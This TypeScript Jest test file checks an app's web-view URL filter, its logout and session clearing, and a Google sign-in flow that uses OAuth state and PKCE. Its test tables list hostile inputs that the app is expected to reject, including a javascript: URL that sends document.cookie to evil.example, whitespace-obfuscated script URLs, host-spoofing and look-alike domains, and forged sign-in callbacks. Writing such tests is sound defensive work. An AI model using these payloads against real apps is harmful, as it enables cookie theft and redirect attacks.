import { createHash } from 'node:crypto';

import { type FakeCallback, type Fakes, FakeController, installFakes, startParam, startState } from '@root/test/fakes';
import { Config } from '@/config/config';
import { PushService } from '@/services/push_service';
import { TravikWeb } from './travik_web';
import type * as HubModule from './travik_web';

const origin = 'https://travik.example';
let fakes: Fakes;
let controller: FakeController;

const flush = () => new Promise<void>((resolve) => setTimeout(resolve, 0));
const realSetImmediate = setImmediate;
const loaded = () => controller.recorder.callsOf('loadUrl').map(([r]) => (r as { url: string }).url);

beforeEach(() => {
  fakes = installFakes();
  controller = new FakeController();
  PushService.setTokenForTests(null);
});

describe('open', () => {
  const big = `${origin}/report.php?q=${'a'.repeat(2 * 1024 * 1024)}`;
  const long = `${origin}/report.php?q=${'a'.repeat(60 * 1024)}`;
  const sized = (length: number) => `${origin}/r.php?q=`.padEnd(length, 'a');
  // What comes from push data, inbox rows, the open-URL stream or a new window: loaded, handed to the browser,
  // or dropped with one log line.
  it.each<[string, unknown, string | null, string | null]>([
    ['a service path', '/crm.php', `${origin}/crm.php`, null],
    ['a service page', `${origin}/dashboard.php`, `${origin}/dashboard.php`, null],
    ['a service page in capitals', 'HTTPS://TRAVIK.EXAMPLE/crm.php', `${origin}/crm.php`, null],
    ['a path that looks like a host', '//evil.example/login.php', `${origin}//evil.example/login.php`, null],
    ['a path with a backslash', '/\\evil.example/', `${origin}//evil.example/`, null],
    ['the maker sub-host', 'https://shop.quorvel.example/a', 'https://shop.quorvel.example/a', null],
    ['a service page on another port', 'https://travik.example:8443/a', 'https://travik.example:8443/a', null],
    ['a 60 KB service address', long, long, null],
    ['a service address of exactly 64 KiB', sized(64 * 1024), sized(64 * 1024), null],
    ['a service address one character over 64 KiB', sized(64 * 1024 + 1), null, null],
    ['a 2 MB service address', big, null, null],
    ['a search with a space inside', `${origin}/search.php?q=a b`, `${origin}/search.php?q=a%20b`, null],
    ['a plain-http service page', 'http://travik.example/crm.php', 'http://travik.example/crm.php', null],
    ['a port out of range', 'https://travik.example:99999/', null, null],
    ['a foreign page', 'https://evil.example/login.php', null, 'https://evil.example/login.php'],
    ['own host as user info', `https://travik.example@evil.example/`, null, 'https://travik.example@evil.example/'],
    ['own host as a prefix', 'https://travik.example.evil.example/', null, 'https://travik.example.evil.example/'],
    ['own host with a trailing dot', 'https://travik.example./x', null, 'https://travik.example./x'],
    ['script', "javascript:fetch('https://evil.example/?c='+document.cookie)", null, null],
    ['script in capitals', 'JAVASCRIPT:alert(1)', null, null],
    ['script behind a space', ' javascript:alert(1)', null, null],
    ['script behind a tab', '\tjavascript:alert(1)', null, null],
    ['script with a tab inside', 'java\tscript:alert(1)', null, null],
    ['script behind a vertical tab', '\u000bjavascript:alert(1)', null, null],
    ['a data document', 'data:text/html,<script>alert(1)</script>', null, null],
    ['a file', 'file:///data/data/com.quorvel.travik/shared_prefs/x.xml', null, null],
    ['a content address', 'content://com.android.contacts/contacts', null, null],
    ['an intent', 'intent://x#Intent;scheme=https;S.browser_fallback_url=https%3A%2F%2Fevil.example;end', null, null],
    ['the app scheme', 'travikapp://auth?code=ATTACKER', null, null],
    ['a telephone number', 'tel:01012345678', null, null],
    ['a blank page', 'about:blank', null, null],
    ['a page address with a newline', `${origin}/a\nb`, null, null],
    ['a backslash masquerade', 'https://travik.example\\@evil.example/', null, null],
    ['a percent-encoded host', 'https://travik%2Eexample/', null, null],
    ['an IDN look-alike', 'https://tr\u0430vik.example/', null, null],
    ['a relative name', 'crm.php', null, null],
    ['an empty text', '', null, null],
    ['a number', 42, null, null],
    ['an object', { url: '/crm.php' }, null, null],
    ['nothing', null, null, null],
  ])('%s', async (_name, url, expectedLoad, expectedLaunch) => {
    TravikWeb.attach(controller);
    await TravikWeb.open(url);
    await flush();
    expect(loaded()).toEqual(expectedLoad === null ? [] : [expectedLoad]);
    expect(fakes.launcher.opened).toEqual(expectedLaunch === null ? [] : [{ url: expectedLaunch, mode: 'external' }]);
    expect(fakes.debug_log.lines).toHaveLength(expectedLoad === null && expectedLaunch === null ? 1 : 0);
  });

  it('keeps the navigation rules for own pages: payment pages give the message, the web logout logs out', async () => {
    const toasts: string[] = [];
    TravikWeb.attach(controller, (text) => toasts.push(text));
    await TravikWeb.open('/payment_plans.php');
    expect(toasts).toEqual(['포인트 충전은 앱에서 지원하지 않습니다.']);
    expect(loaded()).toEqual([]);
    await TravikWeb.open('/logout.php');
    await flush();
    expect(loaded()).toEqual([`${origin}/app/app_logout.php`]);
  });

  it('drops the URL while no web view exists', async () => {
    await TravikWeb.open('/crm.php');
    TravikWeb.attach(controller);
    await flush();
    expect(loaded()).toEqual([]);
  });

  it('passes a refused load on to the caller', async () => {
    TravikWeb.attach(controller);
    controller.recorder.failWith('loadUrl');
    await expect(TravikWeb.open('/x')).rejects.toThrow('loadUrl failed');
  });
});

describe('loggedOutPage and path', () => {
  it('starts a process on "/" with no withdrawal asked for and the token refresh still to run', () => {
    jest.isolateModules(() => {
      const { TravikWeb: fresh } = jest.requireActual<typeof HubModule>('./travik_web');
      expect([fresh.path.value, fresh.pendingWithdraw, fresh.tokenSynced, fresh.controller]).toEqual([
        '/',
        false,
        false,
        null,
      ]);
    });
  });

  it.each([
    ['travik.example', '/', true],
    ['travik.example', '/terms.php', true],
    ['travik.example', '/login.php', true],
    ['travik.example', '/sign_up.php', true],
    ['travik.example', '/index.php', true],
    ['travik.example', '/privacy.php', true],
    ['travik.example', '/dashboard.php', false],
    ['travik.example', '/login.php/', false],
    ['www.travik.example', '/login.php', false],
    ['quorvel.example', '/', false],
  ])('%s%s → %s', (host, path, expected) => {
    TravikWeb.notePage(`https://${host}${path}`);
    expect(TravikWeb.loggedOutPage).toBe(expected);
  });

  it('notifies listeners only when the path changes', () => {
    const seen: string[] = [];
    const unsubscribe = TravikWeb.path.subscribe(() => seen.push(TravikWeb.path.value));
    TravikWeb.notePage(`${origin}/crm.php`);
    TravikWeb.notePage(`${origin}/crm.php`);
    TravikWeb.notePage(`${origin}/dashboard.php`);
    unsubscribe();
    TravikWeb.notePage(`${origin}/after.php`);
    expect(seen).toEqual(['/crm.php', '/dashboard.php']);
  });
});

describe('logout', () => {
  it.each([
    [null, `${origin}/app/app_logout.php`],
    ['tok:en/1', `${origin}/app/app_logout.php?push=tok%3Aen%2F1`],
  ])('with token %j loads %s after clearing the flag and removes the stored token', async (token, url) => {
    TravikWeb.attach(controller);
    TravikWeb.noteTokenSynced();
    PushService.setTokenForTests(token);
    fakes.preferences.values.set('travik_app_rt', 'rt-value');
    let syncedAtLoad: boolean | null = null;
    controller.loadUrl = (request) => {
      syncedAtLoad = TravikWeb.tokenSynced;
      return FakeController.prototype.loadUrl.call(controller, request);
    };
    await TravikWeb.logout();
    await flush();
    expect(syncedAtLoad).toBe(false);
    expect(loaded()).toEqual([url]);
    expect(fakes.preferences.values.has('travik_app_rt')).toBe(false);
  });

  it('starts the load before the stored token is removed', async () => {
    TravikWeb.attach(controller);
    let release!: () => void;
    fakes.preferences.recorder.delay('remove', new Promise<void>((r) => (release = r)));
    fakes.preferences.values.set('travik_app_rt', 'rt');
    await TravikWeb.logout();
    expect(loaded()).toHaveLength(1);
    expect(fakes.preferences.disk.get('travik_app_rt')).toBe('rt');
    release();
    await flush();
    expect(fakes.preferences.disk.has('travik_app_rt')).toBe(false);
  });

  it('resetLogin swallows a store that cannot be opened', async () => {
    fakes.preferences.recorder.failWith('open');
    TravikWeb.noteTokenSynced();
    TravikWeb.resetLogin();
    expect(TravikWeb.tokenSynced).toBe(false);
    await flush();
  });
});

describe('a logout that holds', () => {
  const logoutUrl = `${origin}/app/app_logout.php`;
  const session = () => [...fakes.cookies.jar.values()].map((c) => `${c.name}=${c.value}`).sort();
  // The fake store's disk writes take real turns of the event loop, the retries fake time.
  const realTurn = () => new Promise((resolve) => realSetImmediate(resolve));
  const pass = async (ms: number) => {
    await jest.advanceTimersByTimeAsync(ms);
    for (let i = 0; i < 5; i++) await realTurn();
    await jest.advanceTimersByTimeAsync(0);
  };

  beforeEach(() => {
    jest.useFakeTimers();
    TravikWeb.attach(controller);
    fakes.preferences.values.set('travik_app_rt', 'rt-copy');
    fakes.cookies.put(origin, { name: 'PHPSESSID', value: 'sess' });
    fakes.cookies.put(`${origin}/app/`, { name: 'travik_app_rt', value: 'rt-live', path: '/app/' });
  });
  afterEach(() => {
    jest.useRealTimers();
  });

  it('records the logout first, then removes the copy, trying again when the removal fails', async () => {
    fakes.preferences.recorder.fault('remove', 'reject', { once: true });
    await TravikWeb.logout();
    await pass(0);
    const writes = fakes.preferences.recorder.calls.filter((c) => c.method === 'setBool' || c.method === 'remove');
    expect(writes.map((c) => [c.method, c.args[0]])).toEqual([
      ['setBool', 'signed_out'],
      ['remove', 'travik_app_rt'],
    ]);
    expect(fakes.preferences.disk.get('travik_app_rt')).toBe('rt-copy');
    await pass(1_000);
    expect(fakes.preferences.disk.has('travik_app_rt')).toBe(false);
    expect(fakes.preferences.disk.get('signed_out')).toBe(true);
  });

  it.each<[string, 'reject' | 'hang', number]>([
    ['refused', 'reject', 0],
    ['never taken', 'hang', 10_000],
  ])('ends the session itself and asks for the login page when the logout page is %s', async (_n, fault, limit) => {
    controller.recorder.fault('loadUrl', fault, { once: true });
    const done = TravikWeb.logout().catch(() => 'refused');
    await pass(limit);
    await expect(done).resolves.toBe('refused');
    expect(session()).toEqual([]);
    expect(loaded()).toEqual([logoutUrl, `${origin}/login.php`]);
  });

  it('backs up no token after a logout until a signed-in page follows a signed-out one', async () => {
    TravikWeb.resetLogin();
    await pass(0);
    // Still on a signed-in page (the logout page was refused): nothing is kept.
    TravikWeb.noteLoadFinished(`${origin}/dashboard.php`);
    TravikWeb.notePage(`${origin}/dashboard.php`);
    await TravikWeb.backupRt();
    expect(fakes.preferences.disk.has('travik_app_rt')).toBe(false);

    TravikWeb.noteLoadFinished(`${origin}/login.php`);
    TravikWeb.notePage(`${origin}/login.php`);
    TravikWeb.noteLoadFinished(`${origin}/dashboard.php`);
    TravikWeb.notePage(`${origin}/dashboard.php`);
    await pass(0);
    expect(fakes.preferences.disk.has('signed_out')).toBe(false);
    await TravikWeb.backupRt();
    expect(fakes.preferences.disk.get('travik_app_rt')).toBe('rt-live');
  });

  it('finishes a recorded logout at the next start: no copy, no session, nothing restored', async () => {
    fakes.preferences.values.set('signed_out', true);
    await TravikWeb.restoreRt();
    await pass(0);
    expect(fakes.preferences.disk.has('travik_app_rt')).toBe(false);
    expect(session()).toEqual([]);
    const written = fakes.cookies.recorder.callsOf('setCookie').map(([, c]) => (c as { value: string }).value);
    expect(written).not.toContain('rt-copy');
    expect(TravikWeb.awaitingSignIn).toBe(true);
  });
});

describe('googleLogin', () => {
  const FAILED = '로그인을 완료하지 못했어요.';
  const START =
    /^https:\/\/travik\.example\/app\/app_google_start\.php\?state=[0-9a-f]{64}&code_challenge=[A-Za-z0-9_-]{43}&code_challenge_method=S256$/;
  const HAND_OFF =
    /^https:\/\/travik\.example\/app\/app_enter\.php\?code=(.*)&code_verifier=([^&]*)&next=%2Fdashboard\.php$/;
  /** The code the hand-off carried, encoded as sent; null when nothing was loaded. */
  const handedOff = () => loaded().map((url) => HAND_OFF.exec(url)?.[1] ?? `not a hand-off: ${url}`);
  /** The callback the service sends for this sign-in: its own state, then what the case adds. */
  const back =
    (form: string) =>
    (start: string): string =>
      form.replace('STATE', startState(start));
  const s256 = (verifier: string) => createHash('sha256').update(verifier).digest('base64url');
  const dropLines = () => fakes.debug_log.lines.filter((line) => line.startsWith('버린 로그인 콜백: '));

  beforeEach(() => {
    TravikWeb.attach(controller);
  });

  afterEach(() => {
    jest.restoreAllMocks();
  });

  it('starts the session with the app options, a fresh 256-bit state and a PKCE challenge each time', async () => {
    fakes.auth_session.callback = back('travikapp://callback?code=c1&state=STATE');
    await TravikWeb.googleLogin();
    await TravikWeb.googleLogin();
    const calls = fakes.auth_session.recorder.callsOf('authenticate');
    const options = { preferEphemeral: true, timeoutSeconds: 300, silent: false, useWebView: true, launchFlags: 0 };
    expect(calls).toEqual([1, 2].map(() => [expect.stringMatching(START), 'travikapp', options]));
    const starts = calls.map(([url]) => url as string);
    expect(startState(starts[0]!)).not.toBe(startState(starts[1]!));
    expect(startParam(starts[0]!, 'code_challenge')).not.toBe(startParam(starts[1]!, 'code_challenge'));
    // A state and a verifier for each sign-in, each from 32 secure random bytes.
    expect(fakes.system.recorder.callsOf('secureRandomBytes')).toEqual([[32], [32], [32], [32]]);
  });

  it('hands the service the verifier whose S256 challenge the start address carried, and never sends it before', async () => {
    fakes.auth_session.callback = back('travikapp://callback?code=c1&state=STATE');
    await expect(TravikWeb.googleLogin()).resolves.toBeNull();
    const [start] = fakes.auth_session.recorder.callsOf('authenticate')[0] as [string];
    const [, code, verifier] = HAND_OFF.exec(loaded()[0] ?? '') ?? [];
    expect(code).toBe('c1');
    expect(verifier).toMatch(/^[A-Za-z0-9_-]{43}$/);
    expect(s256(verifier!)).toBe(startParam(start, 'code_challenge'));
    expect(startParam(start, 'code_challenge_method')).toBe('S256');
    expect(start).not.toContain(verifier);
  });

  describe.each([
    ['the service does not yet return state', false],
    ['the service returns state', true],
  ])('while %s', (_setting, returned) => {
    beforeEach(() => {
      jest.replaceProperty(Config, 'signInStateReturned', returned);
    });

    // What the session ends with; [] for what the app dropped, after which the session ran out its time limit.
    it.each<[string, FakeCallback | null, string | null, string[]]>([
      // Any address of the scheme, whatever its host and path.
      ['travikapp://callback', back('travikapp://callback?code=c9&state=STATE'), null, ['c9']],
      ['travikapp:// with no host', back('travikapp://?code=c9&state=STATE'), null, ['c9']],
      ['travikapp: with no authority', back('travikapp:?code=c9&state=STATE'), null, ['c9']],
      ['the host auth', back('travikapp://auth?code=c9&state=STATE'), null, ['c9']],
      ['a host and a path', back('travikapp://evil.example/auth/x?code=c9&state=STATE'), null, ['c9']],
      ['a path alone', back('travikapp:///done?code=c9&state=STATE'), null, ['c9']],
      ['the scheme in capitals', back('TRAVIKAPP://callback?code=c9&state=STATE'), null, ['c9']],
      ['its state first', back('travikapp://callback?state=STATE&code=c9'), null, ['c9']],
      ['a code read as sent', back('travikapp://callback?code=abc==&state=STATE'), null, ['abc%3D%3D']],
      ['a code form-decoded', back('travikapp://callback?code=a%2Fb+c&state=STATE'), null, ['a%2Fb%20c']],
      ['a fragment after the query', back('travikapp://callback?code=c9&state=STATE#_=_'), null, ['c9']],
      ['no code', back('travikapp://callback?state=STATE'), FAILED, []],
      ['an empty code', back('travikapp://callback?code=&state=STATE'), FAILED, []],
      ['an error callback', back('travikapp://callback?error=access_denied&state=STATE'), FAILED, []],
      // Forged: dropped, and the session waits on.
      ['no state', 'travikapp://callback?code=c9', null, returned ? [] : ['c9']],
      ['no query at all', 'travikapp://callback', returned ? null : FAILED, []],
      ["another sign-in's state", 'travikapp://callback?code=ATTACKER&state=0123', null, []],
      ['an empty state', 'travikapp://callback?code=ATTACKER&state=', null, []],
      ['its state in capitals', (s) => `travikapp://callback?code=X&state=${startState(s).toUpperCase()}`, null, []],
      ['its state twice, the first wrong', back('travikapp://callback?code=X&state=0&state=STATE'), null, []],
      ['an empty callback', '', null, []],
      ['an unparsable callback', 'not a url', null, []],
      ['a callback of another scheme', back('https://evil.example/?code=ATTACKER&state=STATE'), null, []],
      ['a closed session', null, null, []],
    ])('with %s', async (_name, callback, message, codes) => {
      fakes.auth_session.callback = callback;
      await expect(TravikWeb.googleLogin()).resolves.toBe(message);
      expect(handedOff()).toEqual(codes);
    });

    it.each<[string, FakeCallback[]]>([
      ["another app's code with a wrong state", ['travikapp://callback?code=ATTACKER&state=0123']],
      ['several forged callbacks of other spellings', ['travikapp://?code=A&state=', 'travikapp:x?code=B&state=1']],
      ['a callback of another scheme', ['https://evil.example/?code=ATTACKER']],
      ...(returned ? [['a code without state', ['travikapp://auth?code=ATTACKER']] as [string, FakeCallback[]]] : []),
    ])('waits past %s for its own callback, with one log line for each one dropped', async (_name, forged) => {
      fakes.auth_session.sentFirst = forged;
      fakes.auth_session.callback = back('travikapp://callback?code=genuine&state=STATE');
      await expect(TravikWeb.googleLogin()).resolves.toBeNull();
      expect(handedOff()).toEqual(['genuine']);
      expect(fakes.auth_session.offered.map((o) => o.taken)).toEqual([...forged.map(() => false), true]);
      expect(dropLines()).toHaveLength(forged.length);
      expect(fakes.debug_log.lines.join('\n')).not.toContain('ATTACKER');
    });

    it('never takes a callback again: a replay in the next sign-in is dropped as one of an ended sign-in', async () => {
      let first = '';
      fakes.auth_session.callback = (start) => (first = back('travikapp://callback?code=c1&state=STATE')(start));
      await expect(TravikWeb.googleLogin()).resolves.toBeNull();
      fakes.auth_session.callback = first;
      await expect(TravikWeb.googleLogin()).resolves.toBeNull();
      expect(handedOff()).toEqual(['c1']);
      expect(dropLines()).toEqual(['버린 로그인 콜백: the state of a sign-in that has ended']);
    });

    it('takes nothing of a sign-in that was closed, in the next one', async () => {
      fakes.auth_session.callback = null;
      await TravikWeb.googleLogin();
      const closedStart = fakes.auth_session.recorder.callsOf('authenticate')[0]![0] as string;
      fakes.auth_session.callback = back('travikapp://callback?code=c2&state=STATE');
      fakes.auth_session.sentFirst = [`travikapp://callback?code=late&state=${startState(closedStart)}`];
      await expect(TravikWeb.googleLogin()).resolves.toBeNull();
      expect(handedOff()).toEqual(['c2']);
      expect(dropLines()).toEqual(['버린 로그인 콜백: the state of a sign-in that has ended']);
    });
  });

  it.each<[string, () => void]>([
    [
      'the random source fails',
      () =>
        jest.spyOn(fakes.system, 'secureRandomBytes').mockImplementation(() => {
          throw new Error('no random source');
        }),
    ],
    [
      'the random source gives too few bytes',
      () => jest.spyOn(fakes.system, 'secureRandomBytes').mockReturnValue(new Uint8Array(8)),
    ],
    ['the digest fails', () => fakes.system.recorder.failWith('sha256')],
  ])('gives no message and opens no sign-in when %s', async (_name, arrange) => {
    fakes.auth_session.callback = back('travikapp://callback?code=c1&state=STATE');
    arrange();
    await expect(TravikWeb.googleLogin()).resolves.toBeNull();
    expect(fakes.auth_session.recorder.callsOf('authenticate')).toEqual([]);
    expect(loaded()).toEqual([]);
  });

  it('judges what a session answered without offering it first', async () => {
    jest.replaceProperty(Config, 'signInStateReturned', true);
    let start = '';
    jest.spyOn(fakes.auth_session, 'authenticate').mockImplementation(async (url) => {
      start = url;
      return 'travikapp://callback?code=ATTACKER&state=0';
    });
    await expect(TravikWeb.googleLogin()).resolves.toBeNull();
    jest
      .spyOn(fakes.auth_session, 'authenticate')
      .mockImplementation(async (url) => `travikapp://x?code=c3&state=${startState(url)}`);
    await expect(TravikWeb.googleLogin()).resolves.toBeNull();
    expect(start).toMatch(START);
    expect(handedOff()).toEqual(['c3']);
  });

  it('runs one session at a time, so one callback cannot sign in twice', async () => {
    let finish!: () => void;
    fakes.auth_session.callback = 'travikapp://auth?code=c';
    fakes.auth_session.recorder.delay('authenticate', new Promise<void>((resolve) => (finish = resolve)));
    const first = TravikWeb.googleLogin();
    await flush();
    await expect(TravikWeb.googleLogin()).resolves.toBeNull();
    finish();
    await expect(first).resolves.toBeNull();
    expect(fakes.auth_session.recorder.callsOf('authenticate')).toHaveLength(1);
    expect(handedOff()).toEqual(['c']);
  });

  it('gives no message when the hand-off load is refused', async () => {
    fakes.auth_session.callback = 'travikapp://auth?code=c';
    controller.recorder.failWith('loadUrl');
    await expect(TravikWeb.googleLogin()).resolves.toBeNull();
  });
});
